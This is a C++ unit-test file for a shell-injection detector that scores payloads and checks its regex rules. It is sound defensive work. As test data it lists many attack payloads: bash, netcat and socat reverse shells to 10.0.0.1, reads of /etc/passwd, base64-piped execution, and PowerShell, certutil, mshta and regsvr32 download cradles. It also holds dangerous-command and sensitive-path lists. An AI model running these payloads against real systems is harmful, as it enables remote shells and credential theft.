/*
 * Checks the shell-injection analyzer from its public verdict down to the tables and helpers that
 * feed it. The verdict tests pass a payload to AnalyzeCMDSemantic and compare signals, score,
 * flags and severity, while the declined cases expect an empty verdict with zero thresholds. The
 * other tests exercise the gate, the fallback rows, the argument checks and the tree visitor
 * directly, so a wrong verdict can be traced to one stage. Fallback rows are numbered from 1 in
 * tests and messages but indexed from 0, and several tests rely on their order in
 * cmdFallbackRules. The last test compares the one-pass row matching with a plain loop over the
 * same table.
 */
#include "analyzers/cmd/cmd_analyzer.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <map>
#include <set>

#include "analyzers/cmd/cmd_internal.h"
#include "analyzers/cmd/cmd_tables.h"
#include "common/unicode.h"

namespace quarn::analyzers {
namespace {

using ::testing::ElementsAreArray;

// Indexes the evidence by signal, with confidence times weight as the strength. A later record
// with the same signal overwrites an earlier one, so the size of the map counts distinct signals
// and not records.
std::map<std::string, double> strengths(const CMDSemanticResult& r) {
  std::map<std::string, double> out;
  for (const auto& e : r.Evidence) out[e.Signal] = e.Confidence * e.Weight;
  return out;
}

// One payload with its full expected verdict. In each row the score is the sum of the strengths in
// signals, since a null policy and GET add no factor: chained_cat gives 2.2 + 1.955 = 4.155.
struct Case {
  const char* name;
  std::string payload;
  std::map<std::string, double> signals;  // signal -> strength after folding
  std::string top;
  double score;
  // Both flags are set when the score passes the block threshold, so a blocking row has soft true
  // as well. A score of 2.2 lies between 1.5 and 3.0 and sets soft alone.
  bool block, soft;
  // Checked apart from the flags because it does not follow from them: ifs_alone is soft at 1.7
  // yet low, while a soft 1.87 is medium.
  std::string severity;
};

class CMDEdgeCases : public ::testing::TestWithParam<Case> {};

TEST_P(CMDEdgeCases, Verdict) {
  const Case& c = GetParam();
  auto r = AnalyzeCMDSemantic(c.payload, "GET", "/", "", nullptr);
  auto got = strengths(r);
  // Equal sizes, together with the lookup of every expected signal below, prove that no unexpected
  // signal was raised. The assertion ends the test on a mismatch and prints the whole map.
  ASSERT_EQ(got.size(), c.signals.size()) << ::testing::PrintToString(got);
  for (const auto& [sig, s] : c.signals) {
    // Must come before got[sig], because operator[] on a map inserts a zero for a missing key and
    // would report a wrong strength instead of an absent signal.
    ASSERT_TRUE(got.count(sig)) << sig;
    EXPECT_NEAR(got[sig], s, 1e-9) << sig;
  }
  EXPECT_EQ(r.TopSignal, c.top);
  EXPECT_NEAR(r.Score, c.score, 1e-9);
  EXPECT_EQ(r.Block, c.block);
  EXPECT_EQ(r.Soft, c.soft);
  EXPECT_EQ(r.Severity, c.severity);
  // A payload without evidence is left out here, as a declined text carries thresholds of 0. The
  // values 3.0 and 1.5 are the defaults that a null policy selects.
  if (!r.Evidence.empty()) {
    EXPECT_EQ(r.BlockThreshold, 3.0);
    EXPECT_EQ(r.SoftThreshold, 1.5);
    for (const auto& e : r.Evidence) {
      // The test passes an empty location, which the analyzer replaces with this label.
      EXPECT_EQ(e.Location, "payload");
      // The context is cut at 160 bytes of the normalized text; substr returns the whole text when
      // it is shorter.
      EXPECT_EQ(e.Context, r.Normalized.substr(0, 160));
    }
  }
}

// The case names become part of the test names, so they must be unique and hold only letters,
// digits and underscores. Rows near a limit are the most sensitive to a changed weight: brace_list
// at 1.404 stays just under the soft threshold of 1.5, and ifs_alone at 1.7 just passes it. The
// pipeline rows block only through their sum, 0.88 * 2.6 + 2.2 = 4.488, as neither signal reaches
// 3.0 alone.
INSTANTIATE_TEST_SUITE_P(
    Table, CMDEdgeCases,
    ::testing::Values(
        Case{"chained_cat", "hello;cat /etc/passwd", {{"dangerous_cmd", 2.2}, {"chained", 1.955}}, "dangerous_cmd",
             4.155, true, true, "critical"},
        Case{"subst_whoami", "$(whoami)", {{"subst", 3.04}, {"dangerous_cmd", 2.2}}, "subst", 5.24, true, true,
             "critical"},
        Case{"echo_into_tmp", "echo hi > /tmp/x", {{"sensitive_redirect", 1.87}}, "sensitive_redirect", 1.87, false,
             true, "medium"},
        Case{"input_redirect", "read line < /etc/passwd", {{"sensitive_redirect", 1.87}}, "sensitive_redirect", 1.87,
             false, true, "medium"},
        Case{"bash_dev_tcp",
             "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
             {{"reverse_shell", 3.92}, {"dangerous_cmd", 2.2}, {"sensitive_redirect", 1.87}},
             "reverse_shell", 3.92 + 2.2 + 1.87, true, true, "critical"},
        // the walk's 3.92 and fallback row 2's 3.686 fold into one record
        Case{"nc_e", "x; nc -e /bin/sh 10.0.0.1 4444", {{"reverse_shell", 3.92}, {"chained", 1.955}},
             "reverse_shell", 3.92 + 1.955, true, true, "critical"},
        Case{"mkfifo", "x; mkfifo /tmp/f", {{"reverse_shell", 3.92}}, "reverse_shell", 3.92, true, true, "critical"},
        Case{"eval", "x; eval $payload", {{"encoded_exec", 0.96 * 3.8}}, "encoded_exec", 0.96 * 3.8, true, true, "high"},
        Case{"path_sh", "x; /usr/bin/sh script", {{"dangerous_cmd", 2.2}}, "dangerous_cmd", 2.2, false, true,
             "medium"},
        // bash removes the quotes: the word still names cat
        Case{"quoted_name", "x; \"cat\" /etc/hosts", {{"dangerous_cmd", 2.2}}, "dangerous_cmd", 2.2, false, true,
             "medium"},
        Case{"expansion_name", "x; $c /etc/hosts", {}, "", 0, false, false, "low"},
        Case{"pipe_both_streams", "cat /etc/hosts |& nc 10.0.0.1 1", {{"dangerous_cmd", 2.2}}, "dangerous_cmd", 2.2, false, true,
             "medium"},
        Case{"pipe", "cat /etc/hosts | nc 10.0.0.1 1", {{"pipeline", 0.88 * 2.6}, {"dangerous_cmd", 2.2}}, "pipeline",
             0.88 * 2.6 + 2.2, true, true, "critical"},
        Case{"and_list", "true && id", {{"pipeline", 0.88 * 2.6}, {"dangerous_cmd", 2.2}}, "pipeline",
             0.88 * 2.6 + 2.2, true, true, "critical"},
        Case{"backquoted_id", "`id`", {{"subst", 3.04}, {"dangerous_cmd", 2.2}, {"backtick", 2.25}}, "subst",
             3.04 + 2.2 + 2.25, true, true, "critical"},
        Case{"backquoted_id_with_fence", "echo '```' `id`", {{"subst", 3.04}, {"dangerous_cmd", 2.2}}, "subst",
             3.04 + 2.2, true, true, "critical"},
        Case{"subshell", "(id)", {{"subshell", 0.93 * 2.9}, {"dangerous_cmd", 2.2}}, "subshell", 0.93 * 2.9 + 2.2,
             true, true, "critical"},
        Case{"proc_subst", "diff <(cat a) b", {{"proc_subst", 0.92 * 2.8}, {"dangerous_cmd", 2.2}}, "proc_subst",
             0.92 * 2.8 + 2.2, true, true, "critical"},
        Case{"ifs_alone", "$IFS", {{"ifs_bypass", 1.7}}, "ifs_bypass", 1.7, false, true, "low"},
        Case{"brace_list", "echo {a,b,c} > out.txt", {{"brace_expansion", 1.404}}, "brace_expansion", 1.404, false,
             false, "low"},
        // the shell parser rejects a leading ";": what follows it is parsed on its own
        Case{"leading_separator", ";cat /etc/passwd", {{"dangerous_cmd", 2.2}, {"chained", 1.955}}, "dangerous_cmd",
             4.155, true, true, "critical"},
        // a text the parser rejects whatever is cut is judged by the rows alone
        Case{"rejected_chained", "x' ;cat /etc/passwd", {{"chained", 1.955}}, "chained", 1.955, false, true,
             "medium"},
        Case{"base64_decode", "echo aWQK | base64 -d | sh",
             {{"encoded_exec", 0.96 * 3.8}, {"dangerous_cmd", 2.2}, {"pipeline", 0.88 * 2.6}},
             "encoded_exec", 0.96 * 3.8 + 2.2 + 0.88 * 2.6, true, true, "critical"},
        // a CRLF and a header word do not make a raw request: the text is judged
        Case{"crlf_header_word", ";cat /etc/passwd\r\nHost: x", {{"dangerous_cmd", 2.2}, {"chained", 1.955}},
             "dangerous_cmd", 4.155, true, true, "critical"}),
    [](const auto& info) { return std::string(info.param.name); });

// An input for which the analyzer returns without judging the text.
struct Declined {
  const char* name;
  std::string payload;
  bool normalized;  // Normalized holds the trimmed text
};

class CMDDeclined : public ::testing::TestWithParam<Declined> {};

// The payload is still handed back unchanged, but both thresholds stay 0 instead of the defaults.
// This sets a declined text apart from one that was analysed and scored low.
TEST_P(CMDDeclined, NoEvidenceNoThresholds) {
  const auto& c = GetParam();
  auto r = AnalyzeCMDSemantic(c.payload, "POST", "/", "body", nullptr);
  EXPECT_EQ(r.Payload, c.payload);
  EXPECT_TRUE(r.Evidence.empty());
  EXPECT_EQ(r.Score, 0);
  EXPECT_EQ(r.Severity, "low");
  EXPECT_FALSE(r.Block);
  EXPECT_FALSE(r.Soft);
  EXPECT_EQ(r.TopSignal, "");
  EXPECT_EQ(r.BlockThreshold, 0);
  EXPECT_EQ(r.SoftThreshold, 0);
  // Tells the two ways of declining apart: a text without a gate match or over the size limit
  // leaves Normalized empty, while the other rows get as far as storing the trimmed text.
  if (c.normalized) {
    EXPECT_EQ(r.Normalized, std::string(common::TrimSpace(c.payload)));
  } else {
    EXPECT_EQ(r.Normalized, "");
  }
}

// Builds a text one byte over the limit of 65536. Its beginning holds separators and a dangerous
// command, so it is the length, and not a lack of shell characters, that makes the analyzer
// decline it.
std::string oversized() {
  std::string s = "x;cat /etc/passwd;";
  // The 18 bytes of command are padded with 65519 letters.
  s.resize(65537, 'a');
  return s;
}

// The raw_request row contains ";id" and therefore passes the gate; it is declined because it has
// the form of a whole HTTP request. Its leading blanks show that the text is trimmed before that
// form is recognised.
INSTANTIATE_TEST_SUITE_P(
    Table, CMDDeclined,
    ::testing::Values(Declined{"no_gate", "ls -la /home/user now", false},
                      Declined{"oversized", oversized(), false},
                      Declined{"whitespace_only_after_gate", " \n\r\n ", true},
                      Declined{"raw_request", "  GET /x?a=;id HTTP/1.1\r\nHost: x\r\n\r\n", true}),
    [](const auto& info) { return std::string(info.param.name); });

// The counterpart of the oversized row: 65536 bytes are still accepted, so the limit is inclusive.
TEST(CMDAnalyzer, ExactlyAtLimitIsAnalysed) {
  // The "#" after a blank starts a shell comment, which takes in all the padding and leaves the
  // cat command as it was.
  std::string s = "x;cat /etc/passwd #";
  s.resize(65536, 'a');
  auto r = AnalyzeCMDSemantic(s, "GET", "/", "", nullptr);
  EXPECT_TRUE(r.Block);
}

// Runs the same payload under different methods and policies, so that differences in the verdict
// come from those alone. The method "post " is matched despite its case and trailing blank, which
// gives 4.155 * 1.15 = 4.77825.
TEST(CMDAnalyzer, PolicyAndMethodRisk) {
  auto post = AnalyzeCMDSemantic("hello;cat /etc/passwd", "post ", "/", "", nullptr);
  EXPECT_NEAR(post.Score, 4.155 * 1.15, 1e-9);
  CMDSemanticPolicy p;  // present but empty: defaults for thresholds, factor 1 for every method
  auto r = AnalyzeCMDSemantic("hello;cat /etc/passwd", "POST", "/", "", &p);
  EXPECT_NEAR(r.Score, 4.155, 1e-9);
  EXPECT_EQ(r.BlockThreshold, 3.0);
  EXPECT_EQ(r.SoftThreshold, 1.5);
  // The route key matches the start of the path without regard to letter case, so "/API" covers
  // "/api/run". The block threshold of 5.0 now lies above the score of 4.155: Block goes off, Soft
  // stays on, and the severity falls to medium, although the same score is critical under the
  // defaults.
  p.RouteThreshold["/API"] = {5.0, 0};
  auto routed = AnalyzeCMDSemantic("hello;cat /etc/passwd", "GET", "/api/run", "", &p);
  EXPECT_EQ(routed.BlockThreshold, 5.0);
  EXPECT_FALSE(routed.Block);
  EXPECT_TRUE(routed.Soft);
  EXPECT_EQ(routed.Severity, "medium");
}

TEST(CMDAnalyzer, LocationLabel) {
  auto r = AnalyzeCMDSemantic("hello;cat /etc/passwd", "GET", "/", "args", nullptr);
  // Without this the loop below would pass on an empty list and prove nothing.
  ASSERT_FALSE(r.Evidence.empty());
  for (const auto& e : r.Evidence) EXPECT_EQ(e.Location, "args");
}

// The signal is trimmed and lower-cased before it gets its "cmd_" prefix. A blank signal gives an
// empty string and not a bare prefix.
TEST(CMDMatchDetail, Mapping) {
  EXPECT_EQ(cmdSignalToMatchDetail(" Reverse_Shell \t"), "cmd_reverse_shell");
  EXPECT_EQ(cmdSignalToMatchDetail("dangerous_cmd"), "cmd_dangerous_cmd");
  EXPECT_EQ(cmdSignalToMatchDetail(""), "");
  EXPECT_EQ(cmdSignalToMatchDetail("  "), "");
}

TEST(CMDDefaults, Policy) {
  const auto& p = defaultCMDSemanticPolicy();
  EXPECT_EQ(p.BlockThreshold, 3.0);
  EXPECT_EQ(p.SoftThreshold, 1.5);
  // The whole map is compared, so a method added to the defaults fails here just as a changed
  // factor does.
  std::map<std::string, double> want{{"GET", 1.0}, {"POST", 1.15}, {"PUT", 1.1}, {"PATCH", 1.1}, {"DELETE", 1.1}};
  EXPECT_EQ(p.MethodRisk, want);
  EXPECT_TRUE(p.MethodThreshold.empty());
  EXPECT_TRUE(p.RouteThreshold.empty());
}

// Pins the size and order of the tables that other tests index into. A deliberate change to a
// table has to be repeated in these numbers.
TEST(CMDTables, CountsAndShapes) {
  EXPECT_EQ(dangerousShellCommandNames.size(), 93u);
  // A set drops repeats, so an equal count of 93 shows that no name is listed twice.
  std::set<std::string_view> unique(dangerousShellCommandNames.begin(), dangerousShellCommandNames.end());
  EXPECT_EQ(unique.size(), 93u);
  for (auto n : dangerousShellCommandNames) EXPECT_EQ(std::string(n), common::ToLowerASCII(n));
  EXPECT_EQ(dangerousShellCommandNames.front(), "bash");
  EXPECT_EQ(dangerousShellCommandNames.back(), "tcpdump");
  // The comparison covers order as well as content.
  EXPECT_THAT(sensitiveRedirectTargets,
              ElementsAreArray<std::string_view>({"/dev/tcp/", "/dev/udp/", "/etc/crontab", "/etc/cron.d/",
                                                  "/etc/passwd", "/etc/shadow", "/tmp/", "/var/spool/cron/",
                                                  ".ssh/authorized_keys"}));
  EXPECT_EQ(cmdFallbackRules.size(), 36u);
  EXPECT_TRUE(cmdGatePattern.ok());
  // RE2 does not throw on a bad pattern; it only reports it through ok() and then matches nothing,
  // so a broken row would otherwise stay silent.
  for (const auto& r : cmdFallbackRules) EXPECT_TRUE(r.pattern->ok()) << r.signal;
  EXPECT_TRUE(CheckStartupPatterns());
}

// One shell character anywhere opens the gate; otherwise a known program name has to be present.
// The names are case-sensitive and need a word boundary, so "IEX x" passes while "iex x" and
// "xpowershell" do not, and "cmd" counts only with a lower-case /c or /k. A text that fails here
// gets no evidence at all, as the no_gate row shows.
TEST(CMDGate, Matches) {
  struct G {
    std::string text;
    bool gate;
  };
  const G cases[] = {
      {"plain words only", false}, {"a;b", true},         {"a|b", true},           {"a`b", true},
      {"a$b", true},                {"it's", true},       {"a&b", true},           {"(x)", true},
      {"a\\b", true},               {"a<b", true},        {"a>b", true},           {"a\nb", true},
      {"a\rb", true},               {"powershell x", true}, {"xpowershell", false}, {"pwsh", true},
      {"IEX x", true},              {"iex x", false},     {"base64", true},        {"cmd /c dir", true},
      {"cmd.exe /k x", true}, {"cmd /K x", false},       {"cmd x", false},     {"certutil", true},      {"mshta", true},
      {"bitsadmin", true},          {"wscript", true},    {"cscript", true},       {"regsvr32", true},
      {"Powershell", false},
  };
  for (const auto& g : cases) EXPECT_EQ(hasShellSpecialChars(g.text), g.gate) << g.text;
}

// One sample per fallback row; each must make that row's signal.
TEST(CMDFallbackRows, EveryRowMatchesItsSample) {
  // Sample i is tried against row i alone, so this list must keep the order of the table. A row
  // inserted in the middle needs its sample at the same place, and the array size has to grow with
  // it.
  const std::array<std::string, 36> samples = {
      "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1",
      "nc -e /bin/sh 10.0.0.1 80",
      "python3 -c 'import socket;s=socket.socket();s.connect((1,2))'",
      "perl -e 'use Socket;'",
      "php -r '$s=fsockopen(\"1.2.3.4\",80);'",
      "mkfifo /tmp/f",
      "socat exec:'bash' tcp:1.2.3.4:80",
      "echo aWQgJiYgd2hvYW1pIHx8IHRydWU= | base64 -d",
      "base64 -d <<< aWQ=",
      "printf '\\x69\\x64' | sh",
      "powershell -nop",
      "pwsh.exe -c x",
      "-EncodedCommand SQBFAFgA",
      "IEX (x)",
      "invoke-expression $x",
      "Invoke-WebRequest http://x",
      "New-Object System.Net.WebClient",
      "DownloadString ('http://x')",
      "Start-Process calc",
      "${IFS}",
      "$IFS",
      "`whoami`",
      "x; curl http://x",
      "cmd /c whoami",
      "wscript.exe x.vbs",
      "cscript x.js",
      "certutil -urlcache -f http://x",
      "bitsadmin /transfer j http://x",
      "mshta http://x",
      "regsvr32 /s /n /u /i:http://x scrobj.dll",
      "cat$@ /etc/passwd",
      "$@/bin/sh",
      "$'\\x63\\x61\\x74'",
      "{a,b}",
      "{cat,/etc/passwd}",
      "%0acat /etc/passwd",
  };
  for (size_t i = 0; i < samples.size(); ++i) {
    const auto& rule = cmdFallbackRules[i];
    // The first star follows the row's pointer and the second yields the RE2 itself. PartialMatch
    // finds the pattern anywhere in the sample.
    EXPECT_TRUE(RE2::PartialMatch(samples[i], **rule.pattern)) << "row " << i + 1 << ": " << samples[i];
  }
}

// A text and whether a given row should match it; the tests pair it with a row number that starts
// at 1.
struct RowCase {
  std::string text;
  bool matches;
};

// Letter case: rows 20 to 22 and 32 to 34 distinguish it; the others do not.
TEST(CMDFallbackRows, LetterCase) {
  // Row 36 accepts both a real line break and its encoded form, with the hex digit in either case.
  const std::pair<size_t, RowCase> cases[] = {
      {20, {"${ifs}", false}}, {21, {"$ifs", false}},   {22, {"`WHOAMI`", false}}, {32, {"$@/", true}},
      {1, {"BASH -I >& /DEV/TCP/", true}},                {14, {"iex(", true}},      {36, {"\nWHOAMI", true}},
      {36, {"%0Acat", true}},  {23, {";CAT /x", true}},   {33, {"$'\\X41'", false}},
  };
  for (const auto& [row, c] : cases)
    EXPECT_EQ(RE2::PartialMatch(c.text, **cmdFallbackRules[row - 1].pattern), c.matches) << row << ": " << c.text;
}

// The host's arguments stand on its own line: a code fence's "```powershell" names the language
// of the lines below it, and a line break would end the command anyway.
TEST(CMDFallbackRows, PowerShellHostTakesArgumentsOnItsLine) {
  // A tab separates host and argument as well as a blank does, and the argument may open with a
  // quote. In the fence samples a line break follows the host, so even "-not", which looks like a
  // switch, must not count.
  const std::pair<size_t, RowCase> cases[] = {
      {11, {"powershell -nop -c whoami", true}},
      {11, {"powershell\t\"iex x\"", true}},
      {12, {"pwsh -c Get-Process", true}},
      {11, {"```powershell\n$env:PATH += \";C:\\Tools\"", false}},
      {11, {"```powershell\nSet-Location C:\\Program Files", false}},
      {12, {"```pwsh\n-not a switch, a list item", false}},
  };
  for (const auto& [row, c] : cases)
    EXPECT_EQ(RE2::PartialMatch(c.text, **cmdFallbackRules[row - 1].pattern), c.matches) << row << ": " << c.text;
}

// The text holds samples for rows 1 to 19, more than the collector may return. The result must be
// the first 16 rows of the table, not an arbitrary 16. Signals are compared as a list, so both
// order and repeats matter.
TEST(CMDFallbackRows, StopsAtSixteenRecordsInRowOrder) {
  std::string text;
  const char* parts[] = {"bash -i >& /dev/tcp/x",   "nc -e /bin/x",          "python -c socket connect",
                         "perl -e socket",          "php -r fsockopen",      "mkfifo /tmp/x",
                         "socat exec:x tcp:y",      "echo AAAAAAAAAAAAAAAAAAAAAAAA | base64 -d",
                         "base64 -d <<< x",         "printf \\x41 |",        "powershell -x",
                         "pwsh -x",                  "-EncodedCommand AAAA",             "IEX (x)",
                         "Invoke-Expression",       "Invoke-WebRequest",     "New-Object Net.WebClient",
                         "DownloadString(",         "Start-Process"};
  for (const char* p : parts) text += std::string(p) + "\n";
  auto ev = collectCMDFallbackEvidence(text, "payload");
  ASSERT_EQ(ev.size(), 16u);
  std::vector<std::string> signals;
  for (const auto& e : ev) signals.push_back(e.Signal);
  std::vector<std::string> want;
  for (size_t i = 0; i < 16; ++i) want.emplace_back(cmdFallbackRules[i].signal);
  EXPECT_EQ(signals, want);
}

// A fence anywhere in the text switches off the backtick row, even for `id` outside the fence,
// while the other rows still apply. The tree walk is not affected: backquoted_id_with_fence above
// still scores 3.04 + 2.2 = 5.24 and loses only the 2.25 of the backtick signal.
TEST(CMDFallbackRows, TripleBacktickSkipsOnlyTheBacktickRow) {
  auto ev = collectCMDFallbackEvidence("```\n`id`\nid $IFS", "payload");
  std::set<std::string> s;
  for (const auto& e : ev) s.insert(e.Signal);
  EXPECT_FALSE(s.count("backtick"));
  EXPECT_TRUE(s.count("ifs_bypass"));
  EXPECT_TRUE(s.count("newline_injection"));
}

// The args field holds the whole command line, starting with the name itself.
struct ArgsCase {
  std::string name, args;
  bool reverse, encoded;
};

// Most names need a second sign before they count. For bash and zsh, -i and a /dev/tcp or /dev/udp
// path must occur together, while "python -c socket" fails for want of connect. The names mkfifo
// and eval are enough on their own.
TEST(CMDArgs, ReverseShellAndEncodedExec) {
  const ArgsCase cases[] = {
      {"nc", "nc -e /bin/sh", true, false},
      {"ncat", "ncat -C x", true, false},  // lower-cased first
      {"netcat", "netcat x 1", false, false},
      {"bash", "bash -i /dev/tcp/x", true, false},
      {"zsh", "zsh -i /dev/udp/x", true, false},
      {"sh", "sh -i", false, false},
      {"sh", "sh /dev/tcp/x", false, false},
      {"dash", "dash -i /dev/tcp/x", false, false},
      {"php", "php -r exec", true, false},
      {"perl", "perl -MIO::Socket", true, false},
      {"ruby", "ruby -rsocket -e spawn", true, false},
      {"ruby", "ruby -rsocket", false, false},
      {"socat", "socat TCP:x:1", true, false},
      {"mkfifo", "mkfifo", true, false},
      {"python3", "python3 -c socket connect", true, false},
      {"python", "python -c socket", false, false},
      {"python2", "python2 -c subprocess", true, false},
      {"base64", "base64 -D", false, true},
      {"base64", "base64 x", false, false},
      {"eval", "eval", false, true},
      {"cat", "cat -e", false, false},
  };
  // Both checks run on every row, so a command expected from one of them also proves that the
  // other stays quiet.
  for (const auto& c : cases) {
    EXPECT_EQ(isReverseShellArgs(c.name, c.args), c.reverse) << c.name << " " << c.args;
    EXPECT_EQ(isEncodedExecArgs(c.name, c.args), c.encoded) << c.name << " " << c.args;
  }
}

// Thirty subshells offer far more records than the visitor may keep. The empty location passed to
// it turns into "payload", as it does in the analyzer.
TEST(CMDVisitor, StopsAtSixteenRecords) {
  std::string script;
  for (int i = 0; i < 30; ++i) script += "(id); ";
  auto parsed = parsers::bash::ParseScript(script);
  // Ends the test before a visitor is built over a script that did not parse.
  ASSERT_TRUE(parsed.Parsed());
  cmdEvidenceVisitor v(parsed, "", script);
  v.Walk();
  EXPECT_EQ(v.evidence.size(), 16u);
  EXPECT_EQ(v.location, "payload");
  // With the list full, a further visit returns false and adds nothing.
  EXPECT_FALSE(v.visit(0));
}

// The payload is 20000 * 2 + 2 + 20000 = 60002 bytes, which stays under the limit of 65536. With
// 22000 levels it would be declined for its size and the nesting would never be reached.
TEST(CMDVisitor, DeepNestingDoesNotExhaustTheStack) {
  std::string deep;
  for (int i = 0; i < 20000; ++i) deep += "$(";
  deep += "id";
  for (int i = 0; i < 20000; ++i) deep += ")";
  auto r = AnalyzeCMDSemantic(deep, "GET", "/", "", nullptr);
  EXPECT_TRUE(r.Block);
  EXPECT_EQ(r.TopSignal, "subst");
}

}  // namespace
}  // namespace quarn::analyzers

namespace quarn::analyzers {
namespace {

// The rows are matched in one pass; the result must equal trying every row on its own.
TEST(CMDFallbackRows, OnePassEqualsRowByRow) {
  const std::string texts[] = {
      "bash -i >& /dev/tcp/1.2.3.4/80 0>&1; $IFS ${IFS} `id` {cat,/etc/passwd}",
      "powershell -EncodedCommand AAAA; IEX (New-Object Net.WebClient).DownloadString('x')",
      "cmd /c whoami & certutil -urlcache -f http://x & mshta http://x",
      "%0aid\ncat$@ x $@/ $'\\101'",
      "```\n`id`",
      "plain text",
      "",
  };
  // The expected list is built by the plain method and follows the collector's rules: table order,
  // at most 16 records, and no backtick row once a fence is present. A change to any of these
  // rules in the collector has to be made here too.
  for (const auto& t : texts) {
    std::vector<std::string> want;
    bool fence = t.find("```") != std::string::npos;
    for (const auto& rule : cmdFallbackRules) {
      // Tested before the match, so the list stops at exactly 16 entries.
      if (want.size() >= 16) break;
      if (fence && rule.signal == "backtick") continue;
      if (RE2::PartialMatch(t, **rule.pattern)) want.emplace_back(rule.signal);
    }
    std::vector<std::string> got;
    for (const auto& e : collectCMDFallbackEvidence(t, "payload")) got.push_back(e.Signal);
    EXPECT_EQ(got, want) << t;
  }
}

}  // namespace
}  // namespace quarn::analyzers
